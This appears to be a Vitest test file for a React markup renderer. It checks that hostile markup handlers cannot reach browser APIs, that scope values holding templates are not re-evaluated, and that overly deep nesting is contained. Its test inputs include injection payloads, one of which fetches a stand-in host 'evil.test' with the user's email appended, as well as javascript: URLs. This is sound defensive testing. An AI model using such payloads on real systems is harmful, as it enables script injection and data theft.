import { fireEvent, waitFor } from '@testing-library/react';
import { afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { renderKit } from '../../../../test/renderKit';
import {
  createMemoryLinking,
  getLinking,
  installLinking,
  type MemoryLinking,
} from '../../../../platform/linking';
import { MAX_MARKUP_DEPTH } from './createBlocksRenderer';
import { loadMarkupRenderer, MarkupRendererComponent } from './MarkupRendererComponent';

// Hostile markup and hostile values from the scope, as a served page or a deep link brings them.

const scope = {
  config: { app: { name: 'Secret shop' } },
  user: { email: 'ann@example.com' },
  params: {
    t: '{{user.email}}',
    name: '{{config.app.name}}',
    u: 'https://cdn.test/pic.png?who={{user.email}}',
    link: 'https://shop.test/?e={{user.email}}',
  },
};
// The markup renderer loads on demand; these tests draw it at once.
beforeAll(async () => {
  await loadMarkupRenderer();
});

const show = (markup: string) =>
  renderKit(<MarkupRendererComponent markup={markup} />, { scope: scope as Record<string, unknown> });

describe('markup handlers pressed', () => {
  const w = window as unknown as Record<string, unknown>;
  let spies: ReturnType<typeof vi.spyOn>[] = [];
  beforeEach(() => {
    spies = [
      vi.spyOn(window, 'alert').mockImplementation(() => undefined),
      vi.spyOn(window, 'open').mockImplementation(() => null),
    ];
    w.fetch = vi.fn();
  });
  afterEach(() => {
    spies.forEach((spy) => spy.mockRestore());
    delete w.fetch;
  });

  it.each([
    "<Actionable testID='target' onPress={(e) => e.view.alert('x')}><Text>go</Text></Actionable>",
    "<Actionable testID='target' onPress={(e) => e.view.open('https://evil.test/')}><Text>go</Text></Actionable>",
    "<Actionable testID='target' onPress={(e) => e.view.fetch('https://evil.test/?' + data.user.email)}><Text>go</Text></Actionable>",
    "<Actionable testID='target' onPress={(e) => e.view.location.assign('javascript:alert(1)')}><Text>go</Text></Actionable>",
    "<Actionable testID='target' onPress={(e) => e.nativeEvent.view.alert(1)}><Text>go</Text></Actionable>",
    "<Actionable testID='target' onPress={(e) => e.target.ownerDocument.defaultView.alert(1)}><Text>go</Text></Actionable>",
    "<Actionable testID='target' action={{ callback: (a) => a.event.view.alert(1) }}><Text>go</Text></Actionable>",
    "<Actionable testID='target' action={{ callback: (a) => a.dispatch({ type: 'LOGOUT' }) }}><Text>go</Text></Actionable>",
    "<View testID='target'><Button title='go' onPress={(e) => e.view.alert('x')}/></View>",
  ])('%s reaches nothing of the browser', (markup) => {
    const { getByText, dispatched } = show(markup);
    const target = getByText('go');
    // A real press event: its `view` is the window.
    const press = new MouseEvent('click', { bubbles: true, cancelable: true });
    Object.defineProperty(press, 'view', { value: window });
    target.dispatchEvent(press);
    expect(window.alert).not.toHaveBeenCalled();
    expect(window.open).not.toHaveBeenCalled();
    expect(w.fetch).not.toHaveBeenCalled();
    expect(dispatched).toEqual([]);
  });
});

describe('values markup brings in are filled once', () => {
  it.each([
    ['a text child', '<Text>{data.params.t}</Text>', '{{user.email}}'],
    ['a text content', '<Text content={data.params.name}/>', '{{config.app.name}}'],
    ['a text template', '<Text content=`Hi {data.params.t}`/>', 'Hi {{user.email}}'],
    ['a root text', '{data.params.name}', '{{config.app.name}}'],
    ['a button title', '<Button title={data.params.name}/>', '{{config.app.name}}'],
  ])('%s shows a value holding a template as written', (_label, markup, shown) => {
    const { container } = show(markup);
    expect(container.textContent).toBe(shown);
    expect(container.innerHTML).not.toContain('ann@example.com');
    expect(container.innerHTML).not.toContain('Secret shop');
  });

  it('uses an image address as evaluated, sending no scope value with it', () => {
    const { container } = show('<Image src={data.params.u}/>');
    expect(container.innerHTML).not.toContain('ann');
    expect(container.innerHTML).toContain('who=');
  });

  describe('an action link', () => {
    let linking: MemoryLinking;
    let previous: ReturnType<typeof getLinking>;
    beforeEach(() => {
      previous = getLinking();
      linking = createMemoryLinking();
      installLinking(linking);
    });
    afterEach(() => installLinking(previous));

    it('opens the address as evaluated', async () => {
      const { getByText } = show(
        '<Actionable action={{ link: data.params.link }}><Text>open</Text></Actionable>',
      );
      fireEvent.click(getByText('open'));
      await waitFor(() => expect(linking.opened).toEqual(['https://shop.test/?e={{user.email}}']));
    });
  });
});

describe('deep markup', () => {
  const nested = (depth: number, inner: string) => '<View>'.repeat(depth) + inner + '</View>'.repeat(depth);

  it.each([
    ['closed', nested(1000, '<Text>deep</Text>')],
    ['left open', '<View>'.repeat(1000) + '<Text>deep</Text>'],
    ['nested a little too deep', nested(MAX_MARKUP_DEPTH + 1, 'deep')],
  ])('%s draws nothing for its block and keeps the blocks beside it', (_label, markup) => {
    const { container } = renderKit(
      <>
        <MarkupRendererComponent markup="<Text>before</Text>" />
        <MarkupRendererComponent markup={markup} />
        <MarkupRendererComponent markup="<Text>after</Text>" />
      </>,
    );
    expect(container.textContent).toBe('beforeafter');
  });

  it('draws markup nested to the limit', () => {
    const { container } = renderKit(<MarkupRendererComponent markup={nested(MAX_MARKUP_DEPTH, 'deep')} />);
    expect(container.textContent).toBe('deep');
  });
});
